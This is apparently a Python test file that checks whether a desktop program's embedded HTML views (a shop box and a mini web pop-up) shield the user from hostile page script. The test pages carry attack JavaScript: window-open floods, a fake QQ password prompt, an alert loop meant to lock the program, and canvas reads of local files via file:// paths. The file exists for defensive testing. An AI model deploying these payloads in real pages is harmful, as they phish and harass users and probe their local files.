"""What a hostile page can do in the real program's HTML views: the shop box's loader script and
the mini web pop-up's fetched content, both served on loopback, open windows by script, raise
dialogs and read the user's local pictures through a canvas. None of it reaches the user: no
browser starts and no dialog comes without a press in the view, and one click on a real link (or
on a button whose script opens windows in a burst) starts exactly one browser."""
import os
import subprocess
import time
import unittest
import urllib.parse

from desktop import gbk
from shop_server import ShopServer
from test_notice import BOX_MORE_BUTTON, CSS, MINIWEB_URL, NOTICE_URL, Blog, NoticeDesktopTest, loopback
from test_shop_box import LINK, LINK_AT, ShopBoxDesktopTest, loopback_script

EXPECTED_WINDOWS = ["Quarvel v2.16", "Pelloret，便捷搜宝入口"]

# Does, without the user, all that a page should not be able to do to him, and reports each
# outcome to its server. REPORT is the page's way home; the canvas reads an image of the
# program's folder.
HOSTILE_ACTS = r"""
  // Windows by script: a loop at once, and more on a timer.
  for (var i = 0; i < 20; i++) window.open('http://shop.example/popup?n=' + i, '_blank');
  var ticks = 0;
  var timer = setInterval(function () {
    window.open('http://shop.example/timer?n=' + ticks);
    if (++ticks >= 10) { clearInterval(timer); report('timer', 'done'); }
  }, 100);
  // Dialogs: a fake password prompt, a question, and a loop of alerts that would lock the program.
  report('prompt', String(prompt('QQ password:', '')));
  report('confirm', String(confirm('Allow?')));
  for (var j = 0; j < 30; j++) alert('alert ' + j);
  report('dialogs', 'done');
  // The user's pictures beside the page, drawn into a canvas and read back.
  function readThroughCanvas(name, src) {
    var picture = new Image();
    picture.onload = function () {
      try {
        var canvas = document.createElement('canvas');
        canvas.width = 4; canvas.height = 4;
        var context = canvas.getContext('2d');
        context.drawImage(picture, 0, 0);
        report(name, 'read:' + context.getImageData(0, 0, 1, 1).data[0]);
      } catch (e) { report(name, 'tainted'); }
    };
    picture.onerror = function () { report(name, 'refused'); };
    picture.src = src;
  }
  readThroughCanvas('canvas_relative', PICTURE_RELATIVE);
  readThroughCanvas('canvas_absolute', 'file://' + PICTURE_ABSOLUTE);
"""

# The shop box's loader script: the box as the network draws it, a link to the shop and a button
# whose click opens windows in a burst, and the hostile acts.
SHOP_SCRIPT = r"""
(function () {
  function report(name, value) { new Image().src = '%(origin)s/report?' + name + '=' + encodeURIComponent(value); }
  document.write('<div style="position:absolute;left:0;top:0;width:400px;height:120px;background:#3366ff">' +
    '<a href="%(link)s" target="_blank" style="position:absolute;left:60px;top:20px;width:120px;height:30px;' +
    'background:#ffcc00;display:block">SEARCH</a>' +
    '<button id="burst" style="position:absolute;left:190px;top:20px;width:40px;height:30px"></button></div>');
  document.getElementById('burst').onclick = function () {
    // The press lets a script ask for a file to be chosen (before a window spends the press).
    var chooser = document.createElement('input');
    chooser.type = 'file';
    document.body.appendChild(chooser);
    chooser.click();
    for (var k = 0; k < 10; k++) window.open('http://shop.example/burst?n=' + k);
    report('burst', 'clicked');
  };
  // A frame that asks for a login.
  document.write('<iframe src="%(origin)s/auth" style="position:absolute;left:0;top:200px"></iframe>');
  var PICTURE_RELATIVE = 'own.png', PICTURE_ABSOLUTE = '%(picture)s';
  report('drawn', 1);
%(acts)s
})();
"""
BURST_AT = (-10 + 190 + 20, -1 + 20 + 15)

# The pop-up's content from the blog: its usual link line, then the same acts.
MINIWEB_CONTENT = (gbk('<body><p align="center"><a href="http://shop.example/deal?id=7&from=mini" '
                       'target="_blank">今日特价：蓝色茶杯</a></p>\r\n') + b"""<script>
(function () {
  function report(name, value) { new Image().src = '%(origin)s/report?' + name + '=' + encodeURIComponent(value); }
  var PICTURE_RELATIVE = '../own.png', PICTURE_ABSOLUTE = '%(picture)s';
  // The style sheet beside the page is the one local file it loads.
  report('css', getComputedStyle(document.body).backgroundColor);
%(acts)s
})();
</script></body>""")
MINIWEB_LINK = "http://shop.example/deal?id=7&from=mini"


def reports(requests):
    """The values a page reported in the requests a server saw, by name."""
    found = {}
    for path in list(requests):
        parts = urllib.parse.urlsplit(path)
        if parts.path == "/report":
            found.update(urllib.parse.parse_qsl(parts.query))
    return found


class HostilePageChecks:
    def make_picture(self, folder):
        os.makedirs(folder, exist_ok=True)
        path = os.path.join(folder, "own.png")
        subprocess.run(["convert", "-size", "4x4", "xc:red", path], check=True)
        return path

    def assert_page_did_nothing_to_the_user(self, q, got):
        """Once the page has done its acts: no browser, no dialog, no picture read."""
        d = self.desktop
        got = d.wait_until(lambda: {"dialogs", "timer", "canvas_relative", "canvas_absolute"} <= got().keys()
                           and got(), "the page's acts", timeout=30)
        time.sleep(2)  # a browser start or a dialog takes its time to show
        self.assertEqual(d.browser_calls(), [])
        self.assertEqual(got["prompt"], "null")  # refused, as if cancelled
        self.assertEqual(got["confirm"], "false")
        self.assertEqual(got["canvas_relative"], "refused")
        self.assertEqual(got["canvas_absolute"], "refused")
        self.assertEqual(q.top_level_windows(), EXPECTED_WINDOWS, "no dialog")
        self.assertEqual([w for w in d.windows() if "JavaScript" in w[1] or "file:" in w[1]], [])


class ShopBoxScriptTest(ShopBoxDesktopTest, HostilePageChecks):
    def setUp(self):
        super().setUp()
        self.app = os.path.join(self.desktop.root, "app")
        picture = self.make_picture(self.app)
        origin = "{0.scheme}://{0.netloc}".format(urllib.parse.urlsplit(loopback_script()))
        self.server = ShopServer(loopback_script(), LINK, picture, script=SHOP_SCRIPT % {
            "origin": origin, "link": LINK, "picture": picture, "acts": HOSTILE_ACTS})
        self.addCleanup(self.server.close)

    def test_the_loader_script_reaches_the_user_only_through_his_clicks(self):
        q = self.start()
        d = self.desktop
        self.wait_drawn()
        self.assert_page_did_nothing_to_the_user(q, self.server.reports)
        d.screenshot("hostile-shop-box")

        # A click on the link: one browser, with the link.
        self.box_click(*LINK_AT)
        self.assertEqual(d.wait_for_browser_calls(1), [[LINK]])
        # A click on the button whose script opens ten windows: one browser more.
        self.box_click(*BURST_AT)
        d.wait_until(lambda: "burst" in self.server.reports(), "the burst")
        self.assertEqual(d.wait_for_browser_calls(2)[1], ["http://shop.example/burst?n=0"])
        time.sleep(2)
        self.assertEqual(len(d.browser_calls()), 2, d.browser_calls())
        self.assertEqual(q.top_level_windows(), EXPECTED_WINDOWS, "no file chooser, no login")
        self.assertIn("/auth", self.server.requests)
        self.assertEqual(q.quit_from_tray(), 0)


class MiniWebContentTest(NoticeDesktopTest, HostilePageChecks):
    def setUp(self):
        super().setUp()
        notice = loopback(NOTICE_URL)
        miniweb = loopback(MINIWEB_URL)
        picture = self.make_picture(os.path.join(self.desktop.root, "app"))
        origin = f"http://127.0.0.1:{miniweb.port}"
        content = MINIWEB_CONTENT % {b"origin": origin.encode(), b"picture": picture.encode(),
                                     b"acts": HOSTILE_ACTS.encode()}
        self.blog = Blog(miniweb.port, {
            miniweb.path: gbk(f"<html>[联机信息开始][css网址开始]{origin}/style.css[css网址结束]\r\n"
                              "[子夹1html内容开始]") + content + gbk("[子夹1html内容结束][联机信息结束]</html>"),
            "/style.css": CSS,
        })
        self.addCleanup(self.blog.close)
        self.notice_path = notice.path

    def test_the_fetched_content_reaches_the_user_only_through_his_click(self):
        q = self.start()
        d = self.desktop
        self.special_offer(q)
        self.assertEqual(self.popup(q), (1618, 924, 298, 112))
        self.assert_page_did_nothing_to_the_user(q, lambda: reports(self.blog.requests))
        # The style sheet beside the page still dresses it (its background is light yellow).
        self.assertEqual(reports(self.blog.requests)["css"], "rgb(255, 255, 224)")
        d.screenshot("hostile-mini-web")

        # A click on its link: one browser.
        d.click(1618 + 180, 924 + 18)
        self.assertEqual(d.wait_for_browser_calls(1), [[MINIWEB_LINK]])
        time.sleep(2)
        self.assertEqual(d.browser_calls(), [[MINIWEB_LINK]])
        self.assertEqual(q.quit_from_tray(), 0)


if __name__ == "__main__":
    unittest.main()
